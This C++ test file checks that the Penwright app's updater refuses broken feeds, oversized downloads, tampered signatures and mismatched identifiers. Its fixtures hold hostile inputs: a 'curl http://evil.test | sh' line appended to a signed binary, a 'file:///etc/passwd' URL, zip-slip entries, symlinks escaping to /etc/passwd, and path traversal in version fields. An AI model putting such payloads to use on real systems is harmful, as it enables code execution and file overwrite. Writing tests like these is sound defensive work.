/*
 * Tests each way an update check can fail. The steps covered are fetching and parsing the feed,
 * validating the download URL, downloading within size caps, unpacking without leaving the staging
 * folder, and finding a bundle. Later steps verify its signature, identifier, key fingerprint and
 * notarization, and match the feed version. The parameterised test arranges one failure case, runs
 * a manual check and expects the exact message, no ready update, nothing escaped into dir and an
 * empty update folder. Separate tests cover a length-less download cut at the cap, feed names that
 * would form paths, and environment settings that still pass.
 */
#include "update/BundleSignature.hpp"
#include "update/UpdateHarness.hpp"
#include "update/ZipWriter.hpp"

#include <fstream>

namespace penwright::update_test {
namespace {

namespace fs = std::filesystem;

// arrange prepares the server and harness before make(), and message is the text expected after
// "Update check failed: ".
struct FailureCase {
    const char* name;
    std::function<void(UpdateHarness&)> arrange;
    const char* message;
};

// Serves `zip` as the archive.
class UpdateFailures : public UpdateHarness, public ::testing::WithParamInterface<FailureCase> {};

// Replaces whatever body /Penwright.zip had with the zip's bytes.
void serveArchive(UpdateHarness& h, const ZipWriter& zip) {
    h.server.serve("/Penwright.zip", zip.bytes());
}

// Publishes a release built from info and a feed for 1.10 build 5, the baseline that many cases
// then break in one way.
void signedRelease(UpdateHarness& h, ReleaseInfo info = {}) {
    h.publish(info);
    h.serveFeed("1.10", "5");
}

// An archive with a proper release and one more entry.
ZipWriter releaseWith(UpdateHarness& h, const std::function<void(ZipWriter&)>& extra) {
    // The Unsigned case shows this archive fails signature checks on its own. So the entry cases
    // that expect an extraction failure show that entries are refused before signatures are
    // examined.
    const fs::path root = h.dir / "extra-release";
    writeBundle(root, {});
    ZipWriter zip;
    zip.addFolder(root, "");
    extra(zip);
    h.serveFeed("1.10", "5");
    return zip;
}

// Everything below the update folder, as paths relative to it.
std::vector<std::string> leftInUpdates(const UpdateHarness& h) {
    std::vector<std::string> left;
    // Any error, including a missing update folder, ends the walk, so an absent folder counts as
    // empty.
    std::error_code error;
    for (fs::recursive_directory_iterator it(h.updateDirectory(), error), end; !error && it != end;
         it.increment(error)) {
        // Relative generic paths such as "Penwright-1.10-5/Penwright.app" keep the comparison
        // independent of the temporary dir.
        left.push_back(it->path().lexically_relative(h.updateDirectory()).generic_string());
    }
    return left;
}

// Changes a signed bundle, keeping everything else as signed.
void publishChanged(UpdateHarness& h, const std::function<void(const fs::path&)>& change) {
    h.publish({}, h.releaseKey, change);
    h.serveFeed("1.10", "5");
}

// arrange runs before make(), so the caps and environment a case sets are in place when the
// controller is built.
TEST_P(UpdateFailures, ReportTheFirstFailingStepAndKeepNothingReady) {
    const FailureCase& c = GetParam();
    c.arrange(*this);
    make().checkForUpdatesNow();
    settle();
    EXPECT_EQ(controller->state(),
              UpdateState::failed(std::string("Update check failed: ") + c.message));
    EXPECT_EQ(controller->stateDescription(), std::string("Update check failed: ") + c.message);
    EXPECT_FALSE(controller->update());
    // Nothing an archive names may land outside the staging folder.
    EXPECT_FALSE(fs::exists(dir / "escaped"));
    // Nothing that failed a check stays to be reused or installed.
    EXPECT_EQ(leftInUpdates(*this), std::vector<std::string>{});
}

const FailureCase failureCases[] = {
    {"FeedMissing", [](UpdateHarness&) {}, "Could not fetch update feed."},
    {"FeedEmpty", [](UpdateHarness& h) { h.server.serve("/feed.json", ""); },
     "Could not fetch update feed."},
    {"FeedNotUtf8",
     [](UpdateHarness& h) { h.server.serve("/feed.json", "{\"version\": \"1.10\xff\"}"); },
     "Update feed was not valid UTF-8."},
    {"FeedWithoutBuild",
     [](UpdateHarness& h) {
         // Valid JSON with version and downloadURL but no build, so the failure names the missing
         // key.
         h.server.serve("/feed.json", R"({"version": "1.10", "downloadURL": "http://a.test/z"})");
     },
     "The update feed could not be read: build: missing required key."},
    {"DownloadURLNotAURL", [](UpdateHarness& h) { h.serveFeed("1.10", "5", "Penwright.zip"); },
     "Invalid download URL in feed."},
    {"DownloadURLPlainHttpElsewhere",
     [](UpdateHarness& h) { h.serveFeed("1.10", "5", "http://releases.test/Penwright.zip"); },
     "Invalid download URL in feed."},
    {"FeedWithoutLengthPastTheCap",
     [](UpdateHarness& h) {
         // The feed offers 1 << 20 = 1048576 bytes with no Content-Length against a 1000-byte cap,
         // so the cap must hold while reading rather than from a header.
         h.maximumFeedBytes = 1000;
         h.server.serveWithoutLength("/feed.json", 1 << 20);
     },
     "Could not fetch update feed."},
    {"DownloadURLNotHttp", [](UpdateHarness& h) { h.serveFeed("1.10", "5", "file:///etc/passwd"); },
     "Invalid download URL in feed."},
    {"DownloadMissing", [](UpdateHarness& h) { h.serveFeed("1.10", "5"); },
     "Download failed or archive was empty."},
    {"DownloadEmpty",
     [](UpdateHarness& h) {
         // The archive path answers 200 with an empty body, which is refused like a missing
         // archive.
         h.serveFeed("1.10", "5");
         h.server.serve("/Penwright.zip", "");
     },
     "Download failed or archive was empty."},
    {"DownloadOverTheSizeLimit",
     [](UpdateHarness& h) {
         signedRelease(h);
         // The archive downloads in full only under a higher cap, so this case fails at the
         // download step.
         h.maximumDownloadBytes = 100;
     },
     "Download failed or archive was empty."},
    {"UnpackedSizeOverTheCap",
     [](UpdateHarness& h) {
         signedRelease(h);
         // The download passes, but the unpacked total exceeds 100 bytes, so the failure comes
         // from extraction.
         h.maximumUnpackedBytes = 100;
     },
     "Archive extraction failed."},
    {"ArchiveNotAZip",
     [](UpdateHarness& h) {
         h.serveFeed("1.10", "5");
         h.server.serve("/Penwright.zip", "this is not an archive");
     },
     "Archive extraction failed."},
    {"EntryClimbingOut",
     [](UpdateHarness& h) {
         serveArchive(h, releaseWith(h, [](ZipWriter& zip) {
                          // The name climbs out of the bundle toward dir/escaped, which the test
                          // checks afterwards.
                          zip.addFile("Penwright.app/../../../escaped", "x");
                      }));
     },
     "Archive extraction failed."},
    {"EntryWithAbsolutePath",
     [](UpdateHarness& h) {
         // An absolute entry name pointing straight at dir/escaped.
         const std::string target = (h.dir / "escaped").string();
         serveArchive(h, releaseWith(h, [&](ZipWriter& zip) { zip.addFile(target, "x"); }));
     },
     "Archive extraction failed."},
    {"EntryBelowALinkPointingOut",
     [](UpdateHarness& h) {
         const std::string outside = h.dir.path().string();
         serveArchive(h, releaseWith(h, [&](ZipWriter& zip) {
                          // The link is stored first and a file is then written through it, so
                          // extraction must refuse the file even though its own name has no "..".
                          zip.addSymlink("Penwright.app/share/out", outside);
                          zip.addFile("Penwright.app/share/out/escaped", "x");
                      }));
     },
     "Archive extraction failed."},
    {"LinkPointingOut",
     [](UpdateHarness& h) {
         serveArchive(h, releaseWith(h, [](ZipWriter& zip) {
                          // The link's target climbs out of the staging folder, and the link alone
                          // is refused even with nothing written through it.
                          zip.addSymlink("Penwright.app/share/passwd", "../../../../../etc/passwd");
                      }));
     },
     "Archive extraction failed."},
    {"NoBundle",
     [](UpdateHarness& h) {
         ZipWriter zip;
         // An executable under a folder without the .app suffix leaves no bundle to verify.
         zip.addFile("Penwright/bin/penwright", "#!/bin/sh\n", 0755);
         h.serveFeed("1.10", "5");
         serveArchive(h, zip);
     },
     "Archive did not contain a .app bundle."},
    {"Unsigned", [](UpdateHarness& h) { serveArchive(h, releaseWith(h, [](ZipWriter&) {})); },
     "Downloaded bundle failed code-signature verification."},
    {"ChangedAfterSigning",
     [](UpdateHarness& h) {
         // Written out like publishChanged: appending to the executable after signing must fail
         // verification.
         h.publish({}, h.releaseKey, [](const fs::path& bundle) {
             std::ofstream(bundle / "bin/penwright", std::ios::app)
                 << "curl http://evil.test | sh\n";
         });
         h.serveFeed("1.10", "5");
     },
     "Downloaded bundle failed code-signature verification."},
    {"FileAddedAfterSigning",
     [](UpdateHarness& h) {
         h.publish({}, h.releaseKey,
                   [](const fs::path& bundle) { std::ofstream(bundle / "bin/extra") << "x"; });
         h.serveFeed("1.10", "5");
     },
     "Downloaded bundle failed code-signature verification."},
    {"FileRemovedAfterSigning",
     [](UpdateHarness& h) {
         publishChanged(h,
                        [](const fs::path& bundle) { fs::remove(bundle / "bin/penwright-cli"); });
     },
     "Downloaded bundle failed code-signature verification."},
    {"ModeChangedAfterSigning",
     [](UpdateHarness& h) {
         publishChanged(h, [](const fs::path& bundle) {
             // Only permission bits change, so the signature must cover file modes as well as
             // contents.
             fs::permissions(bundle / "bin/penwright-cli", static_cast<fs::perms>(0644));
         });
     },
     "Downloaded bundle failed code-signature verification."},
    {"SymlinkSwappedAfterSigning",
     [](UpdateHarness& h) {
         // The link does not exist at the first signing, so it is added and the bundle signed
         // again with it pointing at release.txt. Repointing it afterwards must fail, showing that
         // link targets are signed.
         publishChanged(h, [&h](const fs::path& bundle) {
             const fs::path link = bundle / "share/penwright/current";
             fs::create_symlink("release.txt", link);
             ASSERT_TRUE(signBundle(bundle, h.releaseKey));
             fs::remove(link);
             fs::create_symlink("../../Contents/Info", link);
         });
     },
     "Downloaded bundle failed code-signature verification."},
    {"SignatureFileCorrupt",
     [](UpdateHarness& h) {
         publishChanged(h, [](const fs::path& bundle) {
             // A malformed key line gives the same verification failure as a wrong signature.
             std::ofstream(bundle / "Contents/Signature", std::ios::trunc)
                 << "key=not base64\nsignature=AAAA\n";
         });
     },
     "Downloaded bundle failed code-signature verification."},
    {"InfoEditedAfterSigning",
     [](UpdateHarness& h) {
         publishChanged(h, [](const fs::path& bundle) {
             // Info is covered by the signature, so appending a build key after signing is
             // refused.
             std::ofstream(bundle / "Contents/Info", std::ios::app) << "CFBundleVersion=6\n";
         });
     },
     "Downloaded bundle failed code-signature verification."},
    {"NoIdentifier",
     [](UpdateHarness& h) {
         // With the second ReleaseInfo field absent, the signature information cannot be read,
         // which gives a message different from a mismatch.
         signedRelease(h, {"1.10", std::nullopt});
     },
     "Could not read signature information from downloaded bundle."},
    {"OtherIdentifier",
     [](UpdateHarness& h) {
         signedRelease(h, {"1.10", "com.example.other"});
     },
     "Downloaded bundle identifier does not match the running app."},
    {"IdentifierOnlyStartingAlike",
     [](UpdateHarness& h) {
         // Per the case name, this only starts like the expected identifier, so a prefix match is
         // not enough.
         signedRelease(h, {"1.10", "com.penwright.app.evil"});
     },
     "Downloaded bundle identifier does not match the running app."},
    {"OtherIdentifierAndOtherKey",
     [](UpdateHarness& h) {
         // Both identifier and key are wrong, and the identifier failure is reported, so it is
         // checked before the key.
         h.publish({"1.10", "com.example.other"}, ReleaseKeyPair::generate());
         h.serveFeed("1.10", "5");
     },
     "Downloaded bundle identifier does not match the running app."},
    {"SignedWithAnotherKey",
     [](UpdateHarness& h) {
         h.publish({}, ReleaseKeyPair::generate());
         h.serveFeed("1.10", "5");
     },
     "Downloaded bundle TeamIdentifier does not match the expected value."},
    {"EnvironmentExpectsAnotherKey",
     [](UpdateHarness& h) {
         signedRelease(h);
         // The expected fingerprint becomes that of an unrelated key, so the real release key no
         // longer matches.
         h.environment["PENWRIGHT_EXPECTED_TEAM_ID"] =
             releaseKeyFingerprint(ReleaseKeyPair::generate().publicKey);
     },
     "Downloaded bundle TeamIdentifier does not match the expected value."},
    {"EnvironmentExpectsAPrefixOfTheKey",
     [](UpdateHarness& h) {
         signedRelease(h);
         // Set through EXPECTED_TEAM_ID, which is read when PENWRIGHT_EXPECTED_TEAM_ID is unset.
         // Ten leading characters of the right fingerprint are refused, so the match must be
         // whole.
         h.environment["EXPECTED_TEAM_ID"] =
             releaseKeyFingerprint(h.releaseKey.publicKey).substr(0, 10);
     },
     "Downloaded bundle TeamIdentifier does not match the expected value."},
    {"NotarizationRequired",
     [](UpdateHarness& h) {
         signedRelease(h);
         // Only the value "1" requires notarization, which fails for this release; "true" in the
         // last test does not.
         h.environment["UPDATE_REQUIRE_NOTARIZATION"] = "1";
     },
     "Downloaded bundle failed spctl notarization assessment."},
    {"VersionUnlikeTheFeed", [](UpdateHarness& h) { signedRelease(h, {"1.11"}); },
     "Downloaded bundle version does not match the feed."},
};

INSTANTIATE_TEST_SUITE_P(InOrderOfTheChecks, UpdateFailures, ::testing::ValuesIn(failureCases),
                         [](const auto& param) { return std::string(param.param.name); });

// 128 MiB is offered with no length against a 1 MiB cap. A sent total below offered / 4, that is
// 32 MiB, shows the client stopped reading rather than draining the body.
TEST_F(UpdateHarness, ADownloadWithoutALengthIsStoppedAtTheCap) {
    constexpr std::uint64_t offered = std::uint64_t{128} << 20;
    maximumDownloadBytes = 1 << 20;
    serveFeed("1.10", "5");
    server.serveWithoutLength("/Penwright.zip", offered);
    make().checkForUpdatesNow();
    settle();
    EXPECT_EQ(controller->state(),
              UpdateState::failed("Update check failed: Download failed or archive was empty."));
    // Stopped near the cap: only what socket buffers hold went out past it.
    EXPECT_LT(server.bodyBytesSent("/Penwright.zip"), offered / 4);
    EXPECT_EQ(leftInUpdates(*this), std::vector<std::string>{});
}

// refusal is the whole failure text expected after "Update check failed: ".
struct NameCase {
    const char* version;
    const char* build;
    const char* refusal;
};

// Version and build become parts of names like Penwright-1.10-5. So each value with a slash, "..",
// "." or a space must be refused before any file is touched, leaving the canaries unchanged and no
// canary.zip.
TEST_F(UpdateHarness, AFeedCannotNameAPath) {
    const NameCase cases[] = {
        {"1.10", "1/../../canary",
         "The update feed could not be read: build: only letters, digits and . _ + - are "
         "allowed."},
        {"1.10/../../canary", "5",
         "The update feed could not be read: version: only letters, digits and . _ + - are "
         "allowed."},
        {"..", "5", "The update feed could not be read: version: not a version or build number."},
        {"1.10", ".", "The update feed could not be read: build: not a version or build number."},
        {"1.10", "5 beta",
         "The update feed could not be read: build: only letters, digits and . _ + - are "
         "allowed."},
    };
    publish();
    // Where the traversals above would land, given the staging folders of an earlier check.
    for (const char* canary : {"canary", "canary-5"}) {
        fs::create_directories(dir / canary);
        std::ofstream(dir / canary / "keep") << "mine";
    }
    for (const NameCase& c : cases) {
        SCOPED_TRACE(std::string(c.version) + " / " + c.build);
        // Made again before every case so each one runs with these folders present.
        fs::create_directories(updateDirectory() / "Penwright-1.10-1");
        fs::create_directories(updateDirectory() / "Penwright-1.10");
        serveFeed(c.version, c.build);
        make().checkForUpdatesNow();
        settle();
        EXPECT_EQ(controller->state(),
                  UpdateState::failed(std::string("Update check failed: ") + c.refusal));
        for (const char* canary : {"canary", "canary-5"}) {
            std::ifstream kept(dir / canary / "keep");
            std::string text;
            kept >> text;
            EXPECT_EQ(text, "mine") << canary;
        }
        EXPECT_FALSE(fs::exists(dir / "canary.zip"));
    }
    // No case may get as far as requesting the archive.
    EXPECT_EQ(server.requests("/Penwright.zip"), 0);
}

// PENWRIGHT_EXPECTED_TEAM_ID takes precedence, so the junk EXPECTED_TEAM_ID is ignored. "true" is
// not "1", so notarization is not required and the check reaches ready.
TEST_F(UpdateHarness, AnExpectedKeyNamedByTheEnvironmentAndNotarizationOtherThan1Pass) {
    publish();
    serveFeed("1.10", "5");
    environment["PENWRIGHT_EXPECTED_TEAM_ID"] = releaseKeyFingerprint(releaseKey.publicKey);
    environment["EXPECTED_TEAM_ID"] = "ignored when the first is set";
    environment["UPDATE_REQUIRE_NOTARIZATION"] = "true";
    make().checkForUpdatesNow();
    settle();
    EXPECT_EQ(controller->state().kind, UpdateState::Kind::ready) << controller->stateDescription();
}

} // namespace
} // namespace penwright::update_test
